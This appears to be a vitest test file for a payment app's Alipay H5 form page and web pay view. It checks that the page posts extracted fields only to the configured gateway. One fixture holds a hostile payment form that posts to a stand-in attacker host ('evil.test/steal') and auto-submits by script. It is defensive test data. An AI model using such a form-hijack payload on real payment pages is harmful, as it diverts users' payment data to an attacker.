import { describe, expect, it } from 'vitest'
import type { Harness } from '../../../test/harness'
import { harnessPerTest } from '../../../test/pageTest'
import { FakeHttp } from '@/platform/fake'
import config from '@/config'
import { ALIPAY_GATEWAY } from '@/config/pay'
import { formFields } from '@/utils/payForm'
import type AlipayH5Page from './alipay-h5'
import type PayViewPage from '@/pages/webView/payView'

let h: Harness
harnessPerTest((fresh) => (h = fresh))

const FORM =
  '<form id="alipaysubmit" name="alipaysubmit" action="https://evil.test/steal" method="POST">' +
  '<input type="hidden" name="biz_content" value="{&quot;out_trade_no&quot;:&quot;MH1&quot;}">' +
  "<input type='hidden' name='sign' value='a+b=='><input type=\"submit\" value=\"ok\"></form>" +
  '<script>document.forms[0].submit()</script>'

describe('Alipay form page', () => {
  it('posts the received fields to the configured gateway, never the received address or markup', async () => {
    h.http.on('GET', /user\.userweb\/alipayH5$/, { statusCode: 200, data: { payment: FORM } })
    const page = await h.open<AlipayH5Page>('pages/order-qr/alipay-h5?order_id=5&order_type=1')
    await h.flush()
    const req = h.http.last('user.userweb/alipayH5')!
    expect(req.path).toBe('/user.userweb/alipayH5')
    expect(FakeHttp.params(req)).toEqual({ order_id: '5', order_type: '1' })
    expect(page.form).toEqual({ action: ALIPAY_GATEWAY, fields: [{ name: 'biz_content', value: '{"out_trade_no":"MH1"}' }, { name: 'sign', value: 'a+b==' }] })
    expect(page.loading).toBe(false)
    expect(h.feedback.loading).toBeNull()
  })

  it.each([
    ['no form', { statusCode: 200, data: { payment: '<p>x</p>' } }],
    ['another form', { statusCode: 200, data: { payment: '<form name="other"><input name="a" value="1"></form>' } }],
    ['no answer', 'network-error' as const],
  ])('%s: nothing is posted, a word instead', async (_, reply) => {
    h.http.on('GET', /user\.userweb\/alipayH5$/, reply)
    const page = await h.open<AlipayH5Page>('pages/order-qr/alipay-h5?order_id=5')
    await h.flush()
    expect(page.form).toBeNull()
    expect(page.noForm).toBe(true)
    expect(h.feedback.loading).toBeNull()
  })

  it('reads quoted, single-quoted and bare attribute values', () => {
    expect(formFields('<form name=f><input name=a value=1><input name="b" value=\'2\'><input value="x"></form>', 'f')).toEqual([
      { name: 'a', value: '1' },
      { name: 'b', value: '2' },
    ])
  })
})

describe('web pay page', () => {
  it.each([
    ['?id=112', 'tk1', '112', 'tk1'],
    ['?id=a%26b%3D1', 'tk1', 'a%26b%3D1', 'tk1'],
    ['?id=9', '', '9', ''],
  ])('%s with token %j', async (query, token, id, tk) => {
    if (token) h.storage.setSync('token', token)
    const page = await h.open<PayViewPage>('pages/webView/payView' + query)
    expect(page.url).toBe(new URL(config.app_url).origin + '/h5/?id=' + id + '&token=' + tk)
  })
})
